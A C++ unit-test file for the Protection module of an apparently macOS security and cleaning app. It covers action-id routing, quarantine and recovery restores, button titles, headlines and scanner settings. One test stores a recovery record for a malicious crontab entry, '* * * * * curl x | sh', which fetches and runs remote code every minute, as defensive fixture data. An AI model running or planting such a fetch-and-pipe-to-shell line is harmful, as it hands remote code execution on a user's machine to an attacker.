// The Protection module's record: the routing of custom-action ids, the run-button titles, the
// headline, the scanners the three settings choose, and the defaults with the once-queued
// launch of real-time protection.

#include <gtest/gtest.h>
#include <unistd.h>

#include "modules/privacy/AppPermissionsScanner.h"
#include "modules/privacy/BrowserRoots.h"
#include "modules/privacy/PrivacyScanner.h"
#include "modules/protection/module/MalwareScanner.h"
#include "modules/protection/module/ProtectionModule.h"
#include "platform/UserDefaults.h"
#include "tests/support/FakeMac.h"

namespace sorvanto {
namespace {

// The id "x" is a filler, because these tests look at nothing but the custom action's id, the text
// from which the handler picks a route.
CleanItem withAction(const std::string& id) {
    CleanItem item;
    item.id = "x";
    item.action = ItemActions::Custom{id};
    return item;
}

// Items built here carry tags and otherwise default fields, so an expected title or headline can
// come from the tags and from where the item sits in the result, not from a name, path or action.
CleanItem tagged(std::set<std::string> tags) {
    CleanItem item;
    item.tags = std::move(tags);
    return item;
}

// Routes that record what they were asked.
struct Recorder {
    // One entry per route call, in call order, written as a verb and its argument, such as
    // "cron:abc123". An empty list therefore proves that no route ran.
    std::vector<std::string> calls;
    // The lambdas capture this recorder by pointer, so it must outlive the routes it hands out.
    // Restoring returns 7 and privacy cleaning 5 while the others return 0, which lets a test see
    // whether a route's own result is passed back.
    ProtectionActions::Routes routes() {
        ProtectionActions::Routes r;
        r.removeThreat = [this](const CleanItem&, const std::optional<std::string>& plist, const PerformOptions&) {
            calls.push_back("threat:" + plist.value_or("<none>"));
            return std::int64_t{0};
        };
        r.removeCronLine = [this](const CleanItem&, const std::string& digest, const PerformOptions&) {
            calls.push_back("cron:" + digest);
            return std::int64_t{0};
        };
        // This route receives no part of the id beyond the verb, so the text after "profile:" does
        // not show up in the record.
        r.removeProfile = [this](const CleanItem&, const PerformOptions&) {
            calls.push_back("profile");
            return std::int64_t{0};
        };
        r.removeHomepage = [this](const CleanItem&, const std::string& bundle, const PerformOptions&) {
            calls.push_back("homepage:" + bundle);
            return std::int64_t{0};
        };
        r.restoreQuarantine = [this](const std::string& id, const PerformOptions&) {
            calls.push_back("restore:" + id);
            return std::int64_t{7};
        };
        r.cleanPrivacy = [this](const CleanItem&, const std::string& bundle, const std::string& mode,
                                const PerformOptions&) {
            calls.push_back("privacy:" + bundle + "/" + mode);
            return std::int64_t{5};
        };
        return r;
    }
};

TEST(ProtectionActions, IdsAreRoutedByTheirVerbAndArgument) {
    // Each id is paired with the complete list of calls it must cause. The argument is not split
    // at every bar: "privacy|com.x|synced:a|b" gives the bundle "com.x" and the mode "synced:a|b".
    // Ids with an unknown verb or too few arguments expect an empty list, and the prefixes are
    // case-sensitive, so "Cron:abc" is taken as a path.
    const std::vector<std::pair<std::string, std::vector<std::string>>> cases = {
        {"removeThreat", {"threat:<none>"}},
        {"removeThreat|", {"threat:<none>"}},
        {"removeThreat|/h/Library/LaunchAgents/com.x.plist", {"threat:/h/Library/LaunchAgents/com.x.plist"}},
        // A bar in a file name stays part of the path.
        {"removeThreat|/h/Library/LaunchAgents/a|b.plist", {"threat:/h/Library/LaunchAgents/a|b.plist"}},
        {"removeThreat|cron:", {"cron:"}},
        {"removeThreat|cron:abc123", {"cron:abc123"}},
        {"removeThreat|profile:Y29tLmV2aWw=", {"profile"}},
        {"removeThreat|homepage:com.google.Chrome", {"homepage:com.google.Chrome"}},
        {"removeThreat|Cron:abc", {"threat:Cron:abc"}},
        {"restoreQuarantine|0F1E2D3C-4B5A-4968-8776-A5B4C3D2E1F0", {"restore:0F1E2D3C-4B5A-4968-8776-A5B4C3D2E1F0"}},
        {"restoreQuarantine", {}},
        {"privacy|com.apple.Safari|delete", {"privacy:com.apple.Safari/delete"}},
        {"privacy|-|settings:fullDiskAccess", {"privacy:-/settings:fullDiskAccess"}},
        {"privacy|com.x|synced:a|b", {"privacy:com.x/synced:a|b"}},
        {"privacy|com.apple.Safari", {}},
        {"", {}},
        {"uninstall", {}},
    };
    PerformOptions options;
    for (const auto& [id, expected] : cases) {
        // A fresh recorder per id keeps the calls of one case out of the next comparison.
        Recorder recorder;
        ProtectionActions::handle(withAction(id), options, recorder.routes());
        EXPECT_EQ(recorder.calls, expected) << id;
    }
    Recorder recorder;
    CleanItem plain;
    plain.action = ItemActions::Remove{};
    // An item whose action is not a custom one yields 0 and reaches no route. The comparison at
    // the end confirms it, since the shared recorder then holds just the restore that follows.
    EXPECT_EQ(ProtectionActions::handle(plain, options, recorder.routes()), 0);
    EXPECT_EQ(ProtectionActions::handle(withAction("restoreQuarantine|ID"), options, recorder.routes()), 7);
    EXPECT_TRUE(recorder.calls == std::vector<std::string>{"restore:ID"});
}

// An id with the "recovery:" prefix is not sent to the recorder's restore route, which would
// return 7 and could not throw. It is looked up among the recovery records of the home in the
// options, so the first attempt fails and the second, after the save, returns 0.
TEST(ProtectionActions, ARecoveryRestoreInADryRunReadsTheRecordAndChangesNothing) {
    testsupport::FakeMac mac;
    PerformOptions options;
    options.home = mac.home();
    options.dryRun = true;
    Recorder recorder;
    auto routes = recorder.routes();
    int crontabWrites = 0;
    // The crontab is replaced on both sides: reading reports none, and writing is merely counted,
    // so the test can't touch the crontab of the user running it.
    routes.cron.read = [] { return std::optional<std::string>{}; };
    routes.cron.write = [&](const std::string&) { ++crontabWrites; };
    // No such record: its reading fails.
    EXPECT_ANY_THROW(ProtectionActions::handle(withAction("restoreQuarantine|recovery:0F1E2D3C-4B5A-4968-8776-"
                                                          "A5B4C3D2E1F0"),
                                               options, routes));
    ThreatRecovery::Record record;
    record.id = "0F1E2D3C-4B5A-4968-8776-A5B4C3D2E1F0";
    record.name = "Fetch";
    record.detail = "curl x | sh";
    record.original = "* * * * * curl x | sh";
    // The digest is computed from the same line that is stored as the original, so the two agree
    // by construction. Changing the line above needs no change here.
    record.digest = threatDigest(record.original);
    record.date = std::chrono::system_clock::now();
    ThreatRecovery::save(record, mac.home());
    EXPECT_EQ(ProtectionActions::handle(withAction("restoreQuarantine|recovery:" + record.id), options, routes), 0);
    EXPECT_EQ(crontabWrites, 0);
    // The record is still there after the dry run, so a later real restore can find it.
    EXPECT_EQ(ThreatRecovery::records(mac.home()).size(), 1u);
}

// A privacy item through the routes the application installs, with the live cleaning services
// (the running-apps gate, the preflight's process readings, removal), on a private home.
TEST(ProtectionActions, ThePrivacyRouteOfTheApplicationCleansAnItem) {
    testsupport::FakeMac mac;
    // The file has to exist before the scan below, because the item to clean is taken from the
    // scan's result and not built by hand.
    const std::string downloads = mac.file(mac.inHome("Library/Safari/Downloads.plist"), "<plist/>");
    PrivacyScanner::Runtime runtime;
    runtime.roots = BrowserRoots::mac;
    // Empty answers for networks and installed apps keep the scan from depending on the machine
    // that runs the test.
    runtime.wifi = [] { return WiFiNetworks::Reading{}; };
    runtime.appLookup = [](const std::string&) { return std::optional<AppLookup::App>(); };
    ScanContext context;
    context.home = mac.home();
    std::optional<CleanItem> item;
    for (const auto& category : PrivacyScanner(runtime).scan(context, {})) {
        for (const auto& candidate : category.allItems()) {
            // The item is copied out because the scan's result is a temporary that ends with the
            // loop.
            if (candidate.id == "privacy:safari:downloads") item = candidate;
        }
    }
    ASSERT_TRUE(item);
    int asked = 0;
    // These are the live routes, with just the question to the user replaced. The presenter counts
    // how often it is asked and answers that asking is unavailable.
    const auto routes = ProtectionActions::Routes::live(
        RunningAppsGate::Presenter{[&](const RunningAppsGate::Request&, const RunningAppsGate::Runtime&) {
            ++asked;
            return RunningAppsGate::Decision{RunningAppsGate::Decisions::Unavailable{}};
        }});
    PerformOptions options;
    options.home = mac.home();
    EXPECT_GT(ProtectionActions::handle(*item, options, routes), 0);
    EXPECT_NE(::access(downloads.c_str(), F_OK), 0) << "the item's file was removed";
    EXPECT_EQ(asked, 0) << "no browser runs here, so nobody is asked to quit one";
}

TEST(ProtectionModule, RunButtonTitleFollowsTheSelection) {
    using Items = std::vector<CleanItem>;
    // An empty selection and one of quarantine records share a title, and a broken record does not
    // change it. Threats and suspicious items also count as one kind, but a threat together with a
    // privacy item falls back to the general "Remove".
    const std::vector<std::pair<Items, std::string>> cases = {
        {{}, "Restore Files"},
        {{tagged({"quarantine"}), tagged({"quarantine", "quarantineIssue"})}, "Restore Files"},
        {{tagged({"threat"}), tagged({"suspicious"})}, "Quarantine"},
        {{tagged({"permission"})}, "Revoke"},
        {{tagged({"privacy"})}, "Clean"},
        {{tagged({"threat"}), tagged({"privacy"})}, "Remove"},
    };
    for (const auto& [items, title] : cases) EXPECT_EQ(ProtectionModule::actionTitle(items), title);
}

TEST(ProtectionModule, HeadlineCountsThreatsElseSuspiciousItemsOfTheMalwareCategory) {
    ScanResult result;
    EXPECT_EQ(ProtectionModule::headline(result), "No threats found.");
    CleanCategory malware;
    malware.id = "malware";
    // Quarantine records, sound or not, are neither threats nor suspicious items.
    malware.groups.push_back(CleanGroup{"quarantine",
                                        "",
                                        std::nullopt,
                                        ItemIcons::Symbol{},
                                        {tagged({"quarantine"}), tagged({"quarantine", "quarantineIssue"})}});
    // The category is copied into the result, so later edits must go through result.categories;
    // changing the local variable would have no effect.
    result.categories = {malware};
    EXPECT_EQ(ProtectionModule::headline(result), "No threats found.");
    // Suspicious items and no threat: the headline says so, as the status tile does.
    result.categories[0].groups.insert(
        result.categories[0].groups.begin(),
        CleanGroup{"suspicious", "", std::nullopt, ItemIcons::Symbol{}, {tagged({"suspicious"})}});
    EXPECT_EQ(ProtectionModule::headline(result), "1 suspicious item found.");
    result.categories[0].groups[0].items.push_back(tagged({"suspicious"}));
    EXPECT_EQ(ProtectionModule::headline(result), "2 suspicious items found.");
    // These two removals leave one suspicious item and drop the old quarantine group. With the
    // groups added next, the order is suspicious at 0, threats at 1 and quarantine at 2, and the
    // last step of the test relies on that index.
    result.categories[0].groups[0].items.pop_back();
    result.categories[0].groups.pop_back();
    result.categories[0].groups.push_back(
        CleanGroup{"threats", "", std::nullopt, ItemIcons::Symbol{}, {tagged({"threat"}), tagged({"threat"})}});
    result.categories[0].groups.push_back(
        CleanGroup{"quarantine", "", std::nullopt, ItemIcons::Symbol{}, {tagged({"quarantine"})}});
    CleanCategory privacy;
    privacy.id = "privacy";
    // A threat tag outside the malware category must not count: with this item the headline would
    // say 3 instead of 2.
    privacy.groups.push_back(CleanGroup{"x", "", std::nullopt, ItemIcons::Symbol{}, {tagged({"threat"})}});
    result.categories.push_back(privacy);
    EXPECT_EQ(ProtectionModule::headline(result), "2 threats found on your computer.");
    // Index 1 is the threats group, now down to one item, which checks the singular wording. The
    // suspicious item is still present and stays unmentioned while there is a threat.
    result.categories[0].groups[1].items.pop_back();
    EXPECT_EQ(ProtectionModule::headline(result), "1 threat found on your computer.");
}

// The standard defaults outlive a single test, so the keys are cleared both before and after each
// one. Tests that write settings should use this fixture.
class ProtectionSettings : public ::testing::Test {
protected:
    void SetUp() override {
        for (const char* key : {ProtectionScanOptions::kMalwareKey, ProtectionScanOptions::kPrivacyKey,
                                ProtectionScanOptions::kPermissionsKey, ProtectionScanOptions::kDepthKey}) {
            platform::UserDefaults::standard().remove(key);
        }
    }
    void TearDown() override {
        SetUp();
        // The launch hooks set by a test capture its local variables by reference. Replacing them
        // here keeps a later registration from calling into variables that no longer exist.
        ProtectionScanOptions::setLaunch({});
    }
};

TEST_F(ProtectionSettings, TheThreeSettingsChooseTheScannersInAFixedOrder) {
    ProtectionModule::Runtime runtime = ProtectionModule::Runtime::live(RunningAppsGate::Presenter{});
    const ModuleDefinition definition = ProtectionModule::definition(runtime);
    // Every call asks the same definition for its scanners again, so a setting changed in between
    // shows in the next list without rebuilding the definition. The names keep the order in which
    // the scanners come.
    const auto kinds = [&] {
        std::vector<std::string> names;
        for (const auto& scanner : definition.scanners(ScanContext{})) {
            if (ProtectionModule::isMalwareScanner(*scanner)) {
                const auto& malware = dynamic_cast<const MalwareScanner&>(*scanner);
                EXPECT_EQ(malware.depth(), ScanDepth::deep);
                EXPECT_EQ(malware.stageMinimum(), std::chrono::milliseconds(1200));
                EXPECT_EQ(malware.itemMinimum(), std::chrono::milliseconds(60));
                names.push_back("malware");
            } else if (dynamic_cast<const PrivacyScanner*>(scanner.get())) {
                names.push_back("privacy");
            } else if (dynamic_cast<const AppPermissionsScanner*>(scanner.get())) {
                names.push_back("permissions");
            }
        }
        return names;
    };
    auto& defaults = platform::UserDefaults::standard();
    // The setup removed the keys, so this is the choice for settings nobody has changed: all three
    // scanners.
    EXPECT_EQ(kinds(), (std::vector<std::string>{"malware", "privacy", "permissions"}));
    // The Protection scan is deep even when the depth setting says quick.
    defaults.setString(ProtectionScanOptions::kDepthKey, "quick");
    defaults.setBool(ProtectionScanOptions::kMalwareKey, false);
    EXPECT_EQ(kinds(), (std::vector<std::string>{"privacy", "permissions"}));
    defaults.setBool(ProtectionScanOptions::kPrivacyKey, false);
    defaults.setBool(ProtectionScanOptions::kPermissionsKey, false);
    EXPECT_TRUE(kinds().empty());

    EXPECT_EQ(definition.module, ModuleKind::protection);
    EXPECT_EQ(definition.activity, "malware");
    EXPECT_TRUE(definition.wantsFullDiskAccess);
    EXPECT_EQ(definition.scanningTitle, "Looking for threats...");
    // Privacy items are invited to be adjusted only when some were found.
    EXPECT_EQ(definition.subheadline(ScanResult{}), "No privacy items need your attention.");
    CleanCategory privacy;
    privacy.id = "privacy";
    privacy.groups = {CleanGroup{"firefox", "Firefox", std::nullopt, ItemIcons::Symbol{}, {CleanItem{}}}};
    EXPECT_EQ(definition.subheadline(ScanResult{{privacy}}), "Feel free to adjust your privacy items.");
    CleanCategory threats;
    threats.id = "malware";
    // The same groups under the malware id bring back the other sentence, so it is the category's
    // id that decides and not the mere presence of items.
    threats.groups = privacy.groups;
    EXPECT_EQ(definition.subheadline(ScanResult{{threats}}), "No privacy items need your attention.");
}

TEST_F(ProtectionSettings, DefaultsAreRegisteredAndEveryCallQueuesTheLaunch) {
    // Blocks are held here instead of being run, which lets the test tell queuing a launch from
    // launching: the count stays 0 until the loop below runs them.
    std::vector<std::function<void()>> queued;
    int monitorDefaults = 0;
    int launches = 0;
    ProtectionScanOptions::setLaunch({[&] { ++monitorDefaults; },
                                      [&](std::function<void()> block) { queued.push_back(std::move(block)); },
                                      [&] { ++launches; }});
    ProtectionScanOptions::registerDefaults();
    ProtectionScanOptions::registerDefaults();
    EXPECT_EQ(monitorDefaults, 2);
    ASSERT_EQ(queued.size(), 2u);
    EXPECT_EQ(launches, 0);
    for (auto& block : queued) block();
    // The monitor's own launch acts once; here it is only asked twice.
    EXPECT_EQ(launches, 2);
    auto& defaults = platform::UserDefaults::standard();
    // The setup cleared any stored values, so these come from the registration and not from an
    // earlier test's writes.
    EXPECT_EQ(defaults.boolValue(ProtectionScanOptions::kMalwareKey), true);
    EXPECT_EQ(defaults.boolValue(ProtectionScanOptions::kPrivacyKey), true);
    EXPECT_EQ(defaults.boolValue(ProtectionScanOptions::kPermissionsKey), true);
}

TEST(ProtectionScanOptionsText, DepthDescriptionFollowsTheSetting) {
    using ProtectionScanOptions::depthDescription;
    EXPECT_TRUE(depthDescription("quick").starts_with("Quick malware scan:"));
    EXPECT_TRUE(depthDescription("deep").starts_with("Deep malware scan:"));
    // The setting is matched exactly: "Deep" with a capital, an empty string and a missing value
    // all get the balanced text, just as "balanced" does.
    for (const std::optional<std::string>& other :
         {std::optional<std::string>("balanced"), std::optional<std::string>(), std::optional<std::string>("Deep"),
          std::optional<std::string>("")}) {
        EXPECT_TRUE(depthDescription(other).starts_with("Balanced malware scan:")) << other.value_or("<none>");
    }
    // What the balanced scan adds is what it checks here: no program installed here is signed.
    EXPECT_EQ(depthDescription("balanced"),
              "Balanced malware scan: adds running programs, whether each program came from an installed package, "
              "browser start pages and Downloads. Change the depth in Settings > Scanning.");
}

}  // namespace
}  // namespace sorvanto
